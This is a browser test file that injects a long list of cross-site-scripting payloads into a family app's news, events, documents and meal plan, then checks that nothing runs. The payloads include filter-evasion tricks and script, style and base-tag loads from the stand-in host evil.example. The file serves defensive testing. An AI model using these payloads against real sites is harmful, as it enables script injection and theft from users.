/*
 * Plants one block of hostile markup in four server texts and checks in a browser that each view
 * shows its wording while nothing in it runs. Before the test, a counter is exposed to the page as
 * `tvlCanary` and the fake platform's fixtures are rewritten. The test then visits news, event,
 * document and meal plan in turn, waits for each text to settle and inspects its DOM. Canary calls
 * and policy reports add up over all four visits and are judged once at the end.
 */
import type { Locator, Page } from '@playwright/test';

import { EVENT_IDS, FILE_IDS, GROUP_IDS, NEWS_IDS, type FakeControl } from '../fake-platform';
import { openAsFamily } from './family-pages';
import { expect, test } from './fixtures';

/**
 * Stands in the second to last entry of the markup. Seeing it shows that no unclosed element or
 * comment before it swallowed the rest. Only the `<plaintext>` entry may follow, because HTML has
 * no way to end that element and treats all that comes after it as text.
 */
const END = 'Ende der Probe';
// A group name whose right-to-left override is never closed.
const OVERRIDING_NAME = 'Bären \u202Eneshcüf';

/**
 * Markup that tries to run `tvlCanary()`, reach another host or make the page report a policy
 * violation while the app shows it: handlers hidden by quotes, comments, text elements and
 * foreign content, script addresses in disguise, active elements, and the text around all that.
 */
const HOSTILE_MARKUP = [
  '<img src=x onerror="tvlCanary()">',
  '<img title=">" src=x onerror="tvlCanary()">',
  "<img src='x' ONERROR='tvlCanary()' alt='a>b'>",
  '<img src=x onerror  =  tvlCanary()>',
  '<img/src=x/onerror=tvlCanary()>',
  '<img src="x"onerror="tvlCanary()">',
  '<img src=x alt="Anmeldung online möglich" onerror="tvlCanary()">',
  '<p title="Kinder on tour" onclick="tvlCanary()">Kinder on tour</p>',
  '<svg onload="tvlCanary()"><animate onbegin="tvlCanary()" attributeName="x" dur="1s"/></svg>',
  '<svg><a xlink:href="javascript:tvlCanary()"><text y="15">svg link</text></a></svg>',
  '<svg><style><img src=x onerror=tvlCanary()></style></svg>',
  '<svg><![CDATA[ ><img src=x onerror=tvlCanary()> ]]></svg>',
  '<math><maction actiontype="statusline" xlink:href="javascript:tvlCanary()">m</maction></math>',
  '<a href="javascript:tvlCanary()">js</a>',
  '<a href="JaVaScRiPt:tvlCanary()">js case</a>',
  '<a href="&#106;avascript:tvlCanary()">js entity</a>',
  '<a href=" java&#x09;script:tvlCanary()">js tab</a>',
  '<a href="javascript&colon;tvlCanary()">js colon</a>',
  '<a href="data:text/html,&lt;script&gt;tvlCanary()&lt;/script&gt;">data link</a>',
  '<a href="vbscript:msgbox(1)">vb link</a>',
  '<a href onclick=1 ="vbscript:msgbox(1)">equals link</a>',
  '<a href="#" onclick="tvlCanary()">click</a>',
  '<a href="mailto:kita@example.org?subject=Treffen on Monday">Mail an die Kita</a>',
  '<script>tvlCanary()</script>',
  '<script src="https://evil.example/x.js"></script>',
  '<script>"</script><p>nach dem Skript</p>',
  '<style>@import "https://evil.example/x.css"; p { color: red }</style>',
  '<base href="https://evil.example/">',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<iframe src="javascript:tvlCanary()"></iframe>',
  '<iframe srcdoc="<script>tvlCanary()</script>"></iframe>',
  '<object data="javascript:tvlCanary()"></object>',
  '<embed src="javascript:tvlCanary()">',
  '<form action="javascript:tvlCanary()"><button>go</button></form>',
  '<details open ontoggle="tvlCanary()"><summary>s</summary>d</details>',
  '<input autofocus onfocus="tvlCanary()">',
  '<video><source onerror="tvlCanary()"></video>',
  '<audio src=x onerror=tvlCanary()></audio>',
  '<body onload="tvlCanary()">',
  '<marquee onstart="tvlCanary()">m</marquee>',
  '<textarea><a title="</textarea><img src=x onerror=tvlCanary()>"></textarea>',
  '<title><img src=x onerror=tvlCanary()></title>',
  '<xmp><img src=x onerror=tvlCanary()></xmp>',
  '<noscript><p title="</noscript><img src=x onerror=tvlCanary()>"></noscript>',
  '<noembed><img src=x onerror=tvlCanary()></noembed>',
  '<template><img src=x onerror=tvlCanary()></template>',
  '<!-- <a title=" --><img src=x onerror=tvlCanary()>">',
  '<!--> <img src=x onerror=tvlCanary()> -->',
  '<? <img src=x onerror=tvlCanary()> ?>',
  '</p onclick=tvlCanary()>',
  '<table><tr><td background="javascript:tvlCanary()">t</td></tr></table>',
  '<div style="background: url(javascript:tvlCanary())">s</div>',
  '<meta http-equiv="refresh" content="0;url=javascript:tvlCanary()">',
  '<img srcset="x 1x, javascript:tvlCanary() 2x">',
  '<img src="javascript:tvlCanary()" alt="js picture">',
  '<video poster="vbscript:x"></video>',
  '<p>a < b, 3 > 2 & "Zitat"</p>',
  `<p>${END}</p>`,
  '<plaintext><img src=x onerror=tvlCanary()>',
].join('\n');

/**
 * Puts the markup into a news text, an event description, a document description and a day, and
 * a group of the event under a name that overrides the direction of what follows it.
 */
function placeEverywhere(fake: FakeControl): void {
  // Each fixture is read, mapped to changed copies and set back as a whole, so the records that
  // don't match keep their values.
  fake.setFixture(
    'news',
    fake
      .fixture('news')
      .map((item) => (item.id === NEWS_IDS.summerParty ? { ...item, text: HOSTILE_MARKUP } : item)),
  );
  // The order of the two groups matters: the overriding name comes first, so that the test can see
  // whether it affects "Füchse" behind it.
  fake.setFixture(
    'events',
    fake
      .fixture('events')
      .map((event) =>
        event.id === EVENT_IDS.parentsEvening
          ? { ...event, description: HOSTILE_MARKUP, groupIds: [GROUP_IDS.bears, GROUP_IDS.foxes] }
          : event,
      ),
  );
  fake.setFixture(
    'groups',
    fake
      .fixture('groups')
      .map((group) => (group.id === GROUP_IDS.bears ? { ...group, name: OVERRIDING_NAME } : group)),
  );
  fake.setFixture(
    'files',
    fake
      .fixture('files')
      .map((node) =>
        node.id === FILE_IDS.letterPdf ? { ...node, description: HOSTILE_MARKUP } : node,
      ),
  );
  // Only Monday of the week under key '0' changes. The test reads the first `tvl-diet-day`
  // element, so that has to be this day.
  const weeks = fake.fixture('dietWeeks');
  fake.setFixture('dietWeeks', { ...weeks, '0': { ...weeks['0'], monday: HOSTILE_MARKUP } });
}

/** Waits for the text to show, then for two frames, after which the page has reported all. */
async function expectShown(page: Page, text: Locator): Promise<void> {
  await expect(text.getByText(END)).toBeVisible();
  // The outer callback only asks for another frame, so the promise settles in the second one.
  await page.evaluate(
    () => new Promise((done) => requestAnimationFrame(() => requestAnimationFrame(done))),
  );
}

/** The text keeps its wording and only safe links; nothing of it is active. */
async function expectInert(text: Locator): Promise<void> {
  // The search starts at the text element, so the app's own scripts and styles elsewhere in the
  // page don't count.
  await expect(text.locator('script, style, base, link, iframe, object, embed, form')).toHaveCount(
    0,
  );
  // Collects the names instead of counting them, so a failure lists what was left. Names of parsed
  // HTML attributes are in lower case, so `ONERROR` would be found as `onerror`.
  const handlers = await text.evaluate((element) =>
    [...element.querySelectorAll('*')].flatMap((node) =>
      node.getAttributeNames().filter((name) => name.startsWith('on')),
    ),
  );
  expect(handlers).toEqual([]);
  // Resolving each address the way the browser does exposes disguises: ` java&#x09;script:` loses
  // its blank and tab and yields `javascript:`, while a relative address takes the page's own
  // scheme. An empty list would pass `every`, but the mail link checked below must have an `href`.
  const schemes = await text
    .locator('[href]')
    .evaluateAll((links) =>
      links.map((link) => new URL(link.getAttribute('href')!, document.baseURI).protocol),
    );
  expect(schemes.every((scheme) => ['http:', 'https:', 'mailto:'].includes(scheme))).toBe(true);
  // The pattern matches every value, even an empty one, so its negation demands that the attribute
  // is gone altogether.
  await expect(text.getByText('js colon', { exact: true })).not.toHaveAttribute('href', /.*/);
  await expect(text.getByText('data link', { exact: true })).not.toHaveAttribute('href', /.*/);
  await expect(text.getByText('vb link', { exact: true })).not.toHaveAttribute('href', /.*/);
  // The parser sees a bare `href` here and takes the script address behind the second `=` as part
  // of another attribute's name. The link therefore keeps its valueless `href`.
  await expect(text.getByText('equals link', { exact: true })).toHaveAttribute('href', '');
  // " on Monday" looks like the start of a handler attribute. The address must survive in full, as
  // must "online" and "on tour" in the two attributes below.
  await expect(text.getByRole('link', { name: 'Mail an die Kita' })).toHaveAttribute(
    'href',
    'mailto:kita@example.org?subject=Treffen on Monday',
  );
  await expect(text.locator('img[alt="Anmeldung online möglich"]')).toHaveCount(1);
  await expect(text.getByText('Kinder on tour', { exact: true })).toHaveAttribute(
    'title',
    'Kinder on tour',
  );
  // Loose `<`, `>`, `&` and quotes are plain wording and must not cost any of the text.
  await expect(text.getByText('a < b, 3 > 2 & "Zitat"')).toBeVisible();
}

test.describe('hostile markup in server texts', () => {
  // Lives in the test process, so it keeps counting across the page loads of one test.
  let canaryRuns = 0;

  test.beforeEach(async ({ context, fake }) => {
    canaryRuns = 0;
    // Exposed on the context, the function exists in each page and frame, iframes included, and
    // after every navigation. A handler that ran would raise the count instead of failing on an
    // unknown name.
    await context.exposeFunction('tvlCanary', () => canaryRuns++);
    placeEverywhere(fake);
  });

  test('news, event, document and meal plan show it inert, with no report and no script run', async ({
    page,
    fakeUrl,
    appUrl,
    requestGuard,
  }) => {
    await openAsFamily(page, { fakeUrl, appUrl }, 'de', `news/${NEWS_IDS.summerParty}`);
    const news = page.locator('.tvl-newsDetails__text');
    await expectShown(page, news);
    await expectInert(news);

    await page.goto(`${appUrl}de/events/${EVENT_IDS.parentsEvening}`);
    const event = page.locator('.tvl-eventDetail__description');
    await expectShown(page, event);
    await expectInert(event);
    // Each group name stands apart, so the override ends with its name.
    const groupNames = page.locator('.tvl-eventDetail__meta .tvl-name');
    // The array checks number and order of the names as well. Equal text says nothing about
    // direction, hence the look at the computed style afterwards.
    await expect(groupNames).toHaveText([OVERRIDING_NAME, 'Füchse']);
    expect(
      await groupNames.evaluateAll((names) =>
        names.map((name) => getComputedStyle(name).unicodeBidi),
      ),
    ).toEqual(['isolate', 'isolate']);

    await page.goto(`${appUrl}de/files`);
    // The document lies in a folder that has to be opened first. The exact match keeps out folders
    // whose title merely contains the word.
    await page
      .locator('.tvl-fileNode')
      .filter({
        has: page.locator('.tvl-fileNode__title').getByText('Elternbriefe', { exact: true }),
      })
      .click();
    const description = page.locator('.tvl-fileNode__description');
    await expectShown(page, description);
    await expectInert(description);

    await page.goto(`${appUrl}de/diet`);
    const monday = page.locator('tvl-diet-day').first();
    await expectShown(page, monday);
    await expectInert(monday);

    // Both checks are needed: a script stopped by the page's policy would leave the count at 0 but
    // appear among the violations.
    expect(canaryRuns, 'scripts of the markup that ran').toBe(0);
    expect(requestGuard.cspViolations).toEqual([]);
  });
});
